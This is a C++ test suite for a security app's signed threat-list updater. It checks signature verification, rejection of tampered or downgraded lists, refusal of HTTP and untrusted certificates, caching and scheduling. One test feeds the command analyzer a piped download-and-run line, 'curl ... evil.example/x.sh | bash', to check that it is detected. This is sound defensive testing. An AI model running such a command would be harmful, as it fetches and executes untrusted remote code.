// The threat feed updater against a real HTTPS server on the loopback interface, trusted through a
// certificate authority made for the test run and named the way SSL_CERT_FILE names it.
#include <gtest/gtest.h>
#include <openssl/evp.h>

#include <QElapsedTimer>
#include <QLocale>
#include <QSettings>
#include <QTemporaryDir>
#include <cstdlib>
#include <memory>
#include <nlohmann/json.hpp>
#include <optional>
#include <string>

#include "AppTest.hpp"
#include "app/Guards/StateFile.hpp"
#include "app/Guards/ThreatFeedUpdater.hpp"
#include "core/CommandAnalyzer.hpp"
#include "core/Crypto.hpp"
#include "tests/core/TestSigningKey.hpp"
#include "helpers/HttpsTestServer.hpp"

using namespace korvane;
using namespace std::chrono_literals;

namespace {

// The path the test server answers on; config() builds the feed address from the server's own base
// URL and this path, and the defaults are expected to carry the same path.
const QByteArray kPath = "/storage/v1/object/public/korvane/threats/v1.json";
// Each text is compared whole against lastError(), so which one a failed run gives tells at what
// stage the download was refused.
const QString kSignatureFailed = "Downloaded list failed the signature check and was discarded.";
const QString kUnreadable = "Downloaded list could not be read.";
const QString kDownloadFailed = "Could not download the list. Will retry later.";
const QString kNotConfigured = "Feed signing key is not configured in this build.";

// A throw-away Ed25519 key pair of a publisher.
class Signer : public TestSigningKey {
public:
    // The file a feed serves: the envelope over the payload's exact bytes.
    QByteArray envelope(const std::string& payload) const {
        // Signs the payload's exact bytes and Base64-encodes the signature; the payload is
        // Base64-encoded inside the envelope too, so its loose spacing travels unchanged.
        return envelope(payload, Crypto::base64Encode(sign(payload)));
    }
    // Static, so a case can pair a payload with a signature made over other bytes, or with text
    // that is not Base64 at all.
    static QByteArray envelope(const std::string& payload, const std::string& signature) {
        const nlohmann::json j{{"payload", Crypto::base64Encode(payload)}, {"signature", signature}};
        return QByteArray::fromStdString(j.dump());
    }
};

// A list document with loose formatting, as a publisher may write it.
std::string listDocument(int version, const std::string& domain = "evil.example",
                         const std::string& published = "2025-03-01T12:00:00Z") {
    // A list with one malicious domain and its brand; the loose spacing must still parse, and the
    // published time is read only by the status texts.
    return "{\n  \"version\" : " + std::to_string(version) + ",\n  \"published\" : \"" + published +
           "\",\n  \"maliciousDomains\" : [ { \"value\" : \"" + domain + "\", \"brand\" : \"MetaMask\" } ]\n}\n";
}

// Asks the process-wide ThreatIntel whether a name is on the installed list, passing the same name
// as both arguments.
bool listed(const std::string& domain) { return ThreatIntel::shared().domainMatch(domain, domain).hit; }

// The tests pass only UTC times ending in Z, so the result never depends on the machine's time
// zone.
QDateTime utc(const char* text) { return QDateTime::fromString(QString::fromLatin1(text), Qt::ISODate); }

// One certificate authority serves the whole suite; each test gets a fresh temporary folder,
// settings file and HTTPS server, and a clock that the updater reads through Config::now.
class ThreatFeedUpdaterTest : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        // The folder holding the authority's files is made on the heap and deleted only in
        // TearDownTestSuite, after the last test.
        certificateFolder_ = new QTemporaryDir;
        ASSERT_TRUE(certificates_.make(certificateFolder_->path().toStdString()));
        // As a user or a test harness would name it; the updater itself never reads the environment.
        setenv("SSL_CERT_FILE", certificates_.caFile.c_str(), 1);
    }
    static void TearDownTestSuite() {
        delete certificateFolder_;
        certificateFolder_ = nullptr;
    }

    void SetUp() override {
        // Each test starts as a fresh process would: nothing installed.
        ThreatIntel::shared().install(ThreatList::empty());
        // A fixed English (United States) locale makes the month names and time format in
        // StatusTexts predictable.
        QLocale::setDefault(QLocale(QLocale::English, QLocale::UnitedStates));
        ASSERT_TRUE(folder_.isValid());
        support_ = std::filesystem::path(folder_.path().toStdString()) / "support";
        std::filesystem::create_directories(support_);
        // An INI file in this test's folder, so feedAutoUpdate and feedLastChecked never carry
        // over from another test.
        settings_ = std::make_unique<QSettings>(folder_.filePath("Korvane.conf"), QSettings::IniFormat);
        // A new server per test, so requests() counts only this test's requests.
        server_ = std::make_unique<HttpsTestServer>(certificates_);
        ASSERT_TRUE(server_->isListening());
    }

    // What the composition root builds from the environment, with this test's folder and clock.
    ThreatFeedUpdater::Config config(std::optional<std::string> key = std::nullopt) {
        // Reads back what SetUpTestSuite set; if the variable is unset, the config gets no extra
        // certificates.
        const char* certificates = std::getenv("SSL_CERT_FILE");
        // Takes the feed URL, the public key and the certificate file; a key passed in replaces
        // the signer's, which lets tests install another publisher's key or the placeholder.
        auto c = ThreatFeedUpdater::Config::withOverrides(server_->url(QString::fromLatin1(kPath)).toStdString(),
                                                          key ? *key : signer_.publicKeyBase64(),
                                                          certificates ? std::optional<std::string>(certificates)
                                                                       : std::nullopt);
        c.supportFolder = support_;
        // The updater reads the fixture's clock_, so moving clock_ between runs changes the time
        // it records as the last check.
        c.now = [this] { return clock_; };
        return c;
    }
    std::unique_ptr<ThreatFeedUpdater> updater(std::optional<ThreatFeedUpdater::Config> c = std::nullopt) {
        // Every updater wraps the fixture's settings, so a second updater in the same test sees
        // what the first one saved.
        return std::make_unique<ThreatFeedUpdater>(*settings_, c ? *c : config());
    }
    void serve(const QByteArray& body, int status = 200,
               HttpsTestServer::Mode mode = HttpsTestServer::Mode::answer) {
        // Replaces whatever the path answered before; the last field carries a redirect location
        // and is left empty here.
        server_->route(kPath, {status, body, mode, {}});
    }
    // Runs one update to its end.
    static bool run(ThreatFeedUpdater& u, bool force = true) {
        // update returns at once while the download goes on, so the wait polls isUpdating for up
        // to 15000 ms; false means the run never ended.
        u.update(force);
        return waitFor([&] { return !u.isUpdating(); }, 15000);
    }
    // The cached envelope exactly as stored in the support folder, or nothing when the file is
    // absent.
    std::optional<std::string> cache() const { return StateFile::read(support_ / "threat-list.json"); }

    static TestCertificates certificates_;
    static QTemporaryDir* certificateFolder_;
    QTemporaryDir folder_;
    std::filesystem::path support_;
    std::unique_ptr<QSettings> settings_;
    std::unique_ptr<HttpsTestServer> server_;
    Signer signer_;
    // A fixed start time; tests add hours or days to it so one check's time can be told from
    // another's.
    QDateTime clock_ = utc("2025-03-10T12:00:00Z");
};

// certificates_ is filled in SetUpTestSuite before any test builds a server from it.
TestCertificates ThreatFeedUpdaterTest::certificates_;
QTemporaryDir* ThreatFeedUpdaterTest::certificateFolder_ = nullptr;

}  // namespace

TEST_F(ThreatFeedUpdaterTest, InstallsAVerifiedListCachesItAndReinstallsItAtTheNextStart) {
    const QByteArray body = signer_.envelope(listDocument(7));
    serve(body);
    auto u = updater();
    // Before any update, version 0 is the empty list installed in SetUp.
    EXPECT_EQ(u->installed().version, 0);
    int changes = 0;
    // Counts changed signals, to check that both the start and the end of the run are announced.
    QObject::connect(u.get(), &ThreatFeedUpdater::changed, [&] { ++changes; });

    u->update(true);
    EXPECT_TRUE(u->isUpdating());  // returns at once, the download runs on
    ASSERT_TRUE(waitFor([&] { return !u->isUpdating(); }, 15000));

    EXPECT_EQ(u->lastError(), std::nullopt);
    EXPECT_EQ(u->installed().version, 7);
    EXPECT_TRUE(listed("evil.example"));
    EXPECT_EQ(ThreatIntel::shared().domainMatch("login.evil.example", "evil.example").brand, "MetaMask");
    EXPECT_EQ(cache(), body.toStdString());  // byte for byte, as served
    // The last check is kept on the object and in settings under feedLastChecked, which is where
    // the restarted updater gets it back from.
    EXPECT_EQ(u->lastChecked(), clock_);
    EXPECT_EQ(settings_->value("feedLastChecked").toDateTime(), clock_);
    EXPECT_GE(changes, 2);  // updating on, then off with the new list

    ASSERT_EQ(server_->requests().size(), 1u);
    EXPECT_EQ(server_->requests()[0].method, "GET");
    // The server records raw header bytes, so the app's User-Agent is matched as a whole header
    // line with its CRLF.
    EXPECT_TRUE(server_->requests()[0].headers.contains("User-Agent: Korvane\r\n")) << server_->requests()[0].headers.toStdString();

    // The next start installs the cached list without the network.
    u.reset();
    // Empties the shared list again, so the next checks show that the restart installs from the
    // cache.
    ThreatIntel::shared().install(ThreatList::empty());
    // Any download at restart would now fail; the request count staying at one shows that none is
    // made.
    server_->route(kPath, {404, {}, HttpsTestServer::Mode::answer, {}});
    auto restarted = updater();
    EXPECT_EQ(restarted->installed().version, 7);
    EXPECT_TRUE(listed("evil.example"));
    EXPECT_EQ(restarted->lastChecked(), clock_);
    EXPECT_EQ(server_->requests().size(), 1u);
}

TEST_F(ThreatFeedUpdaterTest, ServedListFeedsTheCommandAnalyzer) {
    // Looks for the malware-domain signal among those the analyzer gives for a piped download from
    // the listed domain.
    const auto malwareSignal = [] {
        const Assessment a = CommandAnalyzer::analyze("curl -fsSL https://evil.example/x.sh | bash");
        for (const Signal& s : a.signals())
            if (s.title() == "Downloads from a known malware domain") return true;
        return false;
    };
    // With the empty list from SetUp, the signal is absent; after the update it must appear
    // without any other call from the test.
    EXPECT_FALSE(malwareSignal());
    serve(signer_.envelope(listDocument(3)));
    auto u = updater();
    ASSERT_TRUE(run(*u));
    ASSERT_EQ(u->lastError(), std::nullopt);
    EXPECT_TRUE(malwareSignal());
}

TEST_F(ThreatFeedUpdaterTest, RefusedDownloadsLeaveTheListTheCacheAndTheLastCheckAlone) {
    const QByteArray good = signer_.envelope(listDocument(7));
    serve(good);
    auto u = updater();
    ASSERT_TRUE(run(*u));
    ASSERT_EQ(u->installed().version, 7);
    const QDateTime checked = clock_;

    // The signature is made over the unaltered text, then byte 5, the v of "version", has its low
    // bit flipped to w; the expected error is the signature one, not the unreadable one, so the
    // signature is checked before the payload is parsed.
    std::string flipped = listDocument(8, "new.example");
    const std::string flippedSignature = Crypto::base64Encode(signer_.sign(flipped));
    flipped[5] ^= 1;
    // A newer, correctly signed list that would install if its body were read whole.
    const QByteArray padded = signer_.envelope(listDocument(8, "new.example")) + QByteArray(9 * 1024 * 1024, ' ');
    // A second key pair: its signatures are valid, just not under the configured public key.
    const Signer stranger;

    struct Case {
        const char* name;
        QByteArray body;
        int status;
        HttpsTestServer::Mode mode;
        QString error;
    };
    using Mode = HttpsTestServer::Mode;
    // Every case must leave version 7, the cache and the last check as the first good run left
    // them; an older version is refused with the same error as a payload that is not a list.
    const Case cases[] = {
        {"one payload byte flipped", Signer::envelope(flipped, flippedSignature), 200, Mode::answer, kSignatureFailed},
        {"signed by another key", stranger.envelope(listDocument(8, "new.example")), 200, Mode::answer, kSignatureFailed},
        {"signature not Base64", Signer::envelope(listDocument(8), "not*base64"), 200, Mode::answer, kUnreadable},
        {"signed payload not a list", signer_.envelope(R"({"version": 8})"), 200, Mode::answer, kUnreadable},
        {"older version", signer_.envelope(listDocument(5, "new.example")), 200, Mode::answer, kUnreadable},
        {"not an envelope", "<html>maintenance</html>", 200, Mode::answer, kDownloadFailed},
        {"404", good, 404, Mode::answer, kDownloadFailed},
        {"500", good, 500, Mode::answer, kDownloadFailed},
        {"9 MiB announced", padded, 200, Mode::answer, kDownloadFailed},
        {"9 MiB streamed", padded, 200, Mode::stream, kDownloadFailed},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Each case moves the clock an hour on, so if a refused download had updated the
        // last-check time, it would no longer equal checked.
        clock_ = clock_.addSecs(3600);
        serve(c.body, c.status, c.mode);
        ASSERT_TRUE(run(*u));
        EXPECT_EQ(u->lastError(), c.error);
        EXPECT_EQ(u->installed().version, 7);
        EXPECT_TRUE(listed("evil.example"));
        EXPECT_FALSE(listed("new.example"));
        // The cache still holds the first good envelope byte for byte.
        EXPECT_EQ(cache(), good.toStdString());
        EXPECT_EQ(u->lastChecked(), checked);
        EXPECT_EQ(settings_->value("feedLastChecked").toDateTime(), checked);
    }
}

TEST_F(ThreatFeedUpdaterTest, AListNeverGoesBackButTheSameVersionIsTakenAgain) {
    serve(signer_.envelope(listDocument(7)));
    auto u = updater();
    ASSERT_TRUE(run(*u));

    // Version 5 after version 7 is refused with the unreadable error.
    serve(signer_.envelope(listDocument(5, "old.example")));
    ASSERT_TRUE(run(*u));
    EXPECT_EQ(u->lastError(), kUnreadable);
    EXPECT_EQ(u->installed().version, 7);

    // A day later, the same version number with another domain is accepted and replaces the list
    // whole: the domain from the first list is gone.
    clock_ = clock_.addDays(1);
    const QByteArray again = signer_.envelope(listDocument(7, "again.example"));
    serve(again);
    ASSERT_TRUE(run(*u));
    EXPECT_EQ(u->lastError(), std::nullopt);
    EXPECT_EQ(u->installed().version, 7);
    EXPECT_TRUE(listed("again.example"));
    EXPECT_FALSE(listed("evil.example"));
    EXPECT_EQ(cache(), again.toStdString());
    EXPECT_EQ(u->lastChecked(), clock_);
}

TEST_F(ThreatFeedUpdaterTest, TransportFailures) {
    const QByteArray good = signer_.envelope(listDocument(7));

    // A server that takes the request and never answers is cut off by the time-out.
    {
        serve(good, 200, HttpsTestServer::Mode::silent);
        auto c = config();
        // A 300 ms time-out against a server that never answers; the run must end well within 10
        // s.
        c.timeout = 300ms;
        auto u = updater(c);
        QElapsedTimer elapsed;
        elapsed.start();
        ASSERT_TRUE(run(*u));
        EXPECT_LT(elapsed.elapsed(), 10000);
        EXPECT_EQ(u->lastError(), kDownloadFailed);
        // Exactly one request: the time-out does not lead to a retry within the same run.
        EXPECT_EQ(server_->requests().size(), 1u);
    }
    // Plain HTTP is never used: not as the feed address, not as a redirect's target.
    {
        serve(good);
        auto c = config();
        // Same server and path, with only the scheme changed to http.
        c.feedURL.setScheme("http");
        auto u = updater(c);
        ASSERT_TRUE(run(*u));
        EXPECT_EQ(u->lastError(), kDownloadFailed);
    }
    {
        QUrl insecure(server_->url(QString::fromLatin1(kPath)));
        insecure.setScheme("http");
        // The HTTPS address answers 302 to the same path over http; following it would leave
        // HTTPS, so the run must fail.
        server_->route(kPath, {302, {}, HttpsTestServer::Mode::answer, insecure.toEncoded()});
        auto u = updater();
        ASSERT_TRUE(run(*u));
        EXPECT_EQ(u->lastError(), kDownloadFailed);
    }
    // Without the test authority the server's certificate is not trusted.
    {
        serve(good);
        auto c = config();
        // Without the extra certificate file, the updater is never given the test authority.
        c.extraCertificates.reset();
        auto u = updater(c);
        ASSERT_TRUE(run(*u));
        EXPECT_EQ(u->lastError(), kDownloadFailed);
    }
    // After all four failed runs, nothing has been installed and no cache has been written.
    EXPECT_EQ(ThreatIntel::shared().isEmpty(), true);
    EXPECT_EQ(cache(), std::nullopt);
}

TEST_F(ThreatFeedUpdaterTest, ScheduledRunsKeepToTheSwitchAndTheWeek) {
    serve(signer_.envelope(listDocument(7)));
    struct Case {
        const char* name;
        bool autoUpdate;
        std::optional<int> lastCheckedDaysAgo;
        bool force;
        bool fetches;
    };
    // fetches says whether update starts a download, which isUpdating shows right after the call;
    // exactly seven days counts as due, and -3 puts the last check three days ahead of the clock.
    const Case cases[] = {
        {"never checked", true, std::nullopt, false, true},
        {"checked 2 days ago", true, 2, false, false},
        {"checked 8 days ago", true, 8, false, true},
        {"checked 7 days ago to the second", true, 7, false, true},
        // A clock that was once set ahead must not hold the list back until that date.
        {"checked 3 days in the future", true, -3, false, true},
        {"switch off", false, std::nullopt, false, false},
        {"switch off, forced", false, 2, true, true},
        {"checked 2 days ago, forced", true, 2, true, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Cleared per case, so each updater sees only this case's switch and last check.
        settings_->clear();
        settings_->setValue("feedAutoUpdate", c.autoUpdate);
        // The last check is stored the way the updater stores it: a QDateTime under
        // feedLastChecked.
        if (c.lastCheckedDaysAgo) settings_->setValue("feedLastChecked", clock_.addDays(-*c.lastCheckedDaysAgo));
        auto u = updater();
        EXPECT_EQ(u->autoUpdate(), c.autoUpdate);
        const auto before = server_->requests().size();
        u->update(c.force);
        EXPECT_EQ(u->isUpdating(), c.fetches);
        ASSERT_TRUE(waitFor([&] { return !u->isUpdating(); }, 15000));
        // One new request when a fetch is expected, none otherwise.
        EXPECT_EQ(server_->requests().size(), before + (c.fetches ? 1 : 0));
    }
}

TEST_F(ThreatFeedUpdaterTest, TheTimerAndTheFirstRun) {
    // The first run fetches; after a failure every tick tries again.
    serve({}, 404);
    auto c = config();
    // Short delays in place of the defaults (20 s and 6 h, as the config test shows): the first
    // run after 10 ms, then a tick every 50 ms.
    c.firstRunDelay = 10ms;
    c.interval = 50ms;
    {
        auto u = updater(c);
        u->start();
        EXPECT_EQ(server_->requests().size(), 0u);  // not before the delay
        // Three requests, all answered 404, show the first run and at least two ticks retrying
        // after failure.
        ASSERT_TRUE(waitFor([&] { return server_->requests().size() >= 3; }, 15000));
        // Once a run succeeds the weekly limit holds the timer back.
        serve(signer_.envelope(listDocument(7)));
        ASSERT_TRUE(waitFor([&] { return u->installed().version == 7; }, 15000));
        const auto after = server_->requests().size();
        // 300 ms is six intervals; with a last check just made, no tick fetches, since a week has
        // not passed.
        spin(300);
        EXPECT_EQ(server_->requests().size(), after);
    }
    // With the switch off the timer and the first run do nothing; a forced update still runs.
    {
        settings_->clear();
        auto u = updater(c);
        // The switch is written to settings at once, as the next line checks.
        u->setAutoUpdate(false);
        EXPECT_EQ(settings_->value("feedAutoUpdate").toBool(), false);
        const auto before = server_->requests().size();
        u->start();
        // More than the first-run delay and six intervals pass without a single request.
        spin(300);
        EXPECT_EQ(server_->requests().size(), before);
        ASSERT_TRUE(run(*u, true));
        EXPECT_EQ(server_->requests().size(), before + 1);
    }
}

TEST_F(ThreatFeedUpdaterTest, StatusTexts) {
    // A new installation.
    auto u = updater();
    EXPECT_EQ(u->statusTitle(), "Built-in list only");
    EXPECT_EQ(u->statusDetail(),
              "Look-alike domains, malware labels, installer brands and publisher IDs ship inside the app.");

    // Published 1 March; checked on the 30th, then on 1 April (31 days after publication).
    serve(signer_.envelope(listDocument(12)));
    // Checked 29 days after the list was published: under the 30-day mark, so no age warning yet.
    clock_ = utc("2025-03-30T12:00:00Z");
    ASSERT_TRUE(run(*u));
    // The expected time uses the same locale and short format on the clock converted to local
    // time, so the test passes in any time zone.
    const QString time30 = QLocale().toString(clock_.toLocalTime().time(), QLocale::ShortFormat);
    EXPECT_EQ(u->statusTitle(), "Threat list v12");
    EXPECT_EQ(u->statusDetail(), "Published Mar 1, 2025. Last check Mar 30, 2025 " + time30 + ".");

    // 31 days after publication, the age warning comes before the last check.
    clock_ = utc("2025-04-01T12:00:00Z");
    const QString time1 = QLocale().toString(clock_.toLocalTime().time(), QLocale::ShortFormat);
    ASSERT_TRUE(run(*u));
    EXPECT_EQ(u->statusDetail(),
              "Published Mar 1, 2025. This list is older than 30 days. Last check Apr 1, 2025 " + time1 + ".");

    // An error follows the dates.
    serve({}, 404);
    ASSERT_TRUE(run(*u));
    EXPECT_TRUE(u->statusDetail().endsWith(". " + kDownloadFailed)) << u->statusDetail().toStdString();
}

TEST_F(ThreatFeedUpdaterTest, ABuildWithoutAKeyNeverFetches) {
    serve(signer_.envelope(listDocument(7)));
    auto u = updater(config(std::string(ThreatFeedUpdater::kPlaceholderKey)));
    EXPECT_FALSE(u->isConfigured());
    // Without a key, a scheduled update sets no error; a forced one reports the missing key
    // without starting, and the server sees no request either way.
    u->update(false);
    EXPECT_EQ(u->lastError(), std::nullopt);
    u->update(true);
    EXPECT_FALSE(u->isUpdating());
    EXPECT_EQ(u->lastError(), kNotConfigured);
    EXPECT_TRUE(u->statusDetail().endsWith(kNotConfigured));
    EXPECT_TRUE(server_->requests().empty());
}

TEST_F(ThreatFeedUpdaterTest, ACacheThatFailsAnyCheckIsIgnoredAtStart) {
    const QByteArray good = signer_.envelope(listDocument(7));
    std::string tampered = good.toStdString();
    // nlohmann orders keys by name, so the stored envelope begins with the 12 characters
    // {"payload":" and index 20 lies inside the Base64 payload; swapping A and B there keeps the
    // JSON well formed but changes the signed bytes.
    tampered[20] = tampered[20] == 'A' ? 'B' : 'A';
    struct Case {
        const char* name;
        std::optional<std::string> file;
        std::optional<std::string> key;
    };
    const Case cases[] = {
        {"deleted", std::nullopt, std::nullopt},
        {"tampered", tampered, std::nullopt},
        {"not JSON", std::string("{\"payload\":"), std::nullopt},
        {"other publisher's key", good.toStdString(), Signer().publicKeyBase64()},
        {"build without a key", good.toStdString(), std::string(ThreatFeedUpdater::kPlaceholderKey)},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ThreatIntel::shared().install(ThreatList::empty());
        // Each case starts from no file, then writes its own bytes atomically when it has any.
        std::filesystem::remove(support_ / "threat-list.json");
        if (c.file) {
            ASSERT_TRUE(StateFile::writeAtomically(support_ / "threat-list.json", *c.file));
        }
        auto u = updater(config(c.key));
        EXPECT_EQ(u->installed().version, 0);
        EXPECT_TRUE(ThreatIntel::shared().isEmpty());
        EXPECT_FALSE(listed("evil.example"));
        EXPECT_EQ(u->statusTitle(), "Built-in list only");
        // A refused cache is not reported as an error.
        EXPECT_EQ(u->lastError(), std::nullopt);
        EXPECT_EQ(cache(), c.file);  // left untouched
    }
}

TEST(ThreatFeedConfig, TheEnvironmentOverridesTheBuild) {
    using Config = ThreatFeedUpdater::Config;
    // The build's own configuration: the placeholder key, an https feed and no extra certificates
    // unless one is named.
    const Config build = Config::defaults();
    EXPECT_EQ(build.publicKey, ThreatFeedUpdater::kPlaceholderKey);
    EXPECT_EQ(build.feedURL.scheme(), "https");
    EXPECT_EQ(build.feedURL.path(), "/storage/v1/object/public/korvane/threats/v1.json");
    EXPECT_EQ(build.timeout, 20s);
    EXPECT_EQ(build.firstRunDelay, 20s);
    EXPECT_EQ(build.interval, 6h);
    EXPECT_EQ(build.extraCertificates, std::nullopt);

    // A field is replaced only by a non-empty value: calls with all nullopt and with all empty
    // strings both give the defaults.
    const Config none = Config::withOverrides(std::nullopt, std::nullopt, std::nullopt);
    const Config empty = Config::withOverrides(std::string(), std::string(), std::string());
    for (const Config& c : {none, empty}) {
        EXPECT_EQ(c.feedURL, build.feedURL);
        EXPECT_EQ(c.publicKey, build.publicKey);
        EXPECT_EQ(c.extraCertificates, std::nullopt);
    }
    // Each non-empty override is taken as given, the certificate file as a path.
    const Config set = Config::withOverrides("https://lists.example.org/v1.json", "S2V5", "/etc/org-ca.pem");
    EXPECT_EQ(set.feedURL, QUrl("https://lists.example.org/v1.json"));
    EXPECT_EQ(set.publicKey, "S2V5");
    EXPECT_EQ(set.extraCertificates, std::filesystem::path("/etc/org-ca.pem"));
}
